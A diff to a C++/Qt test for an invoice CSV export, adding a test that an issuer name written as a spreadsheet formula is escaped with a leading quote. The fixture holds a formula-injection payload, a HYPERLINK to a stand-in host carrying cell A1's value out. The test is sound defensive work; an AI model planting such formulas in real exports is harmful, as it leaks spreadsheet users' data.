@@ -22,6 +22,8 @@
 
 #include <unistd.h>
 
+#include <utility>
+
 using namespace kesta;
 
 namespace {
@@ -29,6 +31,8 @@ namespace {
 constexpr qint64 kRecipientA = 11444777000161LL;
 constexpr qint64 kRecipientB = 12345678000195LL;
 const QString kSummaryKey = QStringLiteral("35230511222333000181550010000099991000099990");
+// An issuer name a spreadsheet would run as a formula.
+const QString kFormulaName = QStringLiteral("=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")");
 
 QByteArray tool(const QString &program, const QStringList &args, int *code = nullptr)
 {
@@ -51,6 +55,26 @@ QStringList entries(const QString &zip)
 QByteArray entry(const QString &zip, const QString &name)
 {
     return tool(QStringLiteral("unzip"), { QStringLiteral("-p"), zip, name });
+}
+
+// The cells of a CSV line (';' between them, RFC 4180 quoting).
+QStringList cells(const QString &line)
+{
+    QStringList out;
+    QString cell;
+    bool quoted = false;
+    for (qsizetype i = 0; i < line.size(); ++i) {
+        const QChar c = line.at(i);
+        if (c == QLatin1Char('"') && quoted && i + 1 < line.size() && line.at(i + 1) == QLatin1Char('"'))
+            cell += line.at(++i);
+        else if (c == QLatin1Char('"'))
+            quoted = !quoted;
+        else if (c == QLatin1Char(';') && !quoted)
+            out << std::exchange(cell, QString());
+        else
+            cell += c;
+    }
+    return out << cell;
 }
 
 QSet<QString> lines(const QByteArray &csv)
@@ -135,8 +159,7 @@ private slots:
                 .exec(
                     QStringLiteral(
                         "INSERT INTO NOTA (CPFCNPJ_CLIENTE, CPFCNPJ, RAZAO_SOCIAL, CHAVE, DATA_EMISSAO, VALOR) VALUES (?, ?, ?, ?, ?, 10)"),
-                    { kRecipientA, 11222333000181LL, QStringLiteral("FORNECEDOR SEM XML"), kSummaryKey,
-                      QDateTime(QDate(2023, 5, 20), QTime(9, 0)) })
+                    { kRecipientA, 11222333000181LL, kFormulaName, kSummaryKey, QDateTime(QDate(2023, 5, 20), QTime(9, 0)) })
                 .ok());
         QVERIFY(m_out.isValid());
     }
@@ -170,10 +193,20 @@ private slots:
 
         const QSet<QString> missing = lines(entry(zip, QStringLiteral("notas_sem_xml.csv")));
         QCOMPARE(missing.size(), 2);
-        bool found = false;
-        for (const QString &l : missing)
-            found = found || l.endsWith(kSummaryKey);
-        QVERIFY(found);
+        // The summary's issuer name reads back as text, its leading "'" keeping a spreadsheet from
+        // running it; its value stays a number. The same cell in notas.csv.
+        int found = 0;
+        for (const QSet<QString> &list : { missing, lines(csv) }) {
+            for (const QString &l : list) {
+                if (!l.endsWith(kSummaryKey))
+                    continue;
+                const QStringList c = cells(l);
+                QCOMPARE(c.at(2), QLatin1Char('\'') + kFormulaName);
+                QCOMPARE(c.at(6), QStringLiteral("10,00"));
+                ++found;
+            }
+        }
+        QCOMPARE(found, 2);
         QCOMPARE(folderEntries(QDir(m_out.path())), QStringList { QStringLiteral("maio-junho.zip") }); // no temporary left
     }
 
